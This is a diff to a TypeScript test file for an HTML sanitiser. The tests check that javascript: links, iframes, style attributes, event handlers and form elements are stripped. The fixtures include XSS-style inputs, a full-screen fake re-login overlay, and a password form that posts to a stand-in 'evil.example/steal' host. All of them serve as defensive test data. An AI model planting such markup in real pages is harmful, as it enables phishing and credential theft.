@@ -24,17 +24,28 @@ describe('message HTML sanitiser', () => {
     expect(box.textContent).toBe('请注意行车安全严禁疲劳驾驶')
     expect(box.querySelector('strong')?.textContent).toBe('行车安全')
     expect(box.querySelector('img')?.getAttribute('src')).toBe('/tovrapi/sys/common/static/temp/logo.svg')
-    expect(box.querySelector('p[style]')).not.toBeNull()
+    expect(box.querySelectorAll('p')[1]?.hasAttribute('style')).toBe(false)
   })
 
   it.each([
     ['a "javascript:" link loses its address', '<a href="javascript:alert(1)">点我</a>', (b: HTMLElement) => b.querySelector('a')?.hasAttribute('href'), false],
     ['a style sheet is dropped', '<style>body{display:none}</style><p>正文</p>', (b: HTMLElement) => b.querySelector('style') === null && b.textContent === '正文', true],
     ['an iframe is dropped', '<iframe src="https://example.com"></iframe><p>正文</p>', (b: HTMLElement) => b.querySelector('iframe'), null],
+    ['a style attribute is dropped', '<div style="position:fixed;inset:0;z-index:9999">请重新登录</div>', (b: HTMLElement) => [b.querySelector('[style]'), b.textContent], [null, '请重新登录']],
     ['a link opens apart from the app', '<a href="https://example.com/n">详情</a>', (b: HTMLElement) => [b.querySelector('a')?.target, b.querySelector('a')?.rel], ['_blank', 'noopener noreferrer']],
   ])('%s', async (_name, html, probe, expected) => {
     const { box } = await clean(html)
     expect(probe(box)).toEqual(expected)
+  })
+
+  it.each(['form', 'input', 'button', 'select', 'textarea'])('a %s is dropped, so nothing typed can be posted elsewhere', async (tag) => {
+    const { box } = await clean('<form action="https://evil.example/steal" method="post"><input name="pwd"><button>提交</button><select><option>1</option></select><textarea>t</textarea></form><p>正文</p>')
+    expect(box.querySelector(tag)).toBeNull()
+  })
+
+  it('event attributes go however they are written, and the text around them stays', async () => {
+    const { out } = await clean('<p class="a" onclick=alert(1) ONMOUSEOVER = \'x()\'>online = yes</p><img src="/x.png"\nonerror="y()">')
+    expect(out).toBe('<p class="a">online = yes</p><img src="/x.png">')
   })
 
   it.each([[undefined], [null], [42], [{ html: '<p>x</p>' }], ['']])('%j gives an empty fragment', async (value) => {
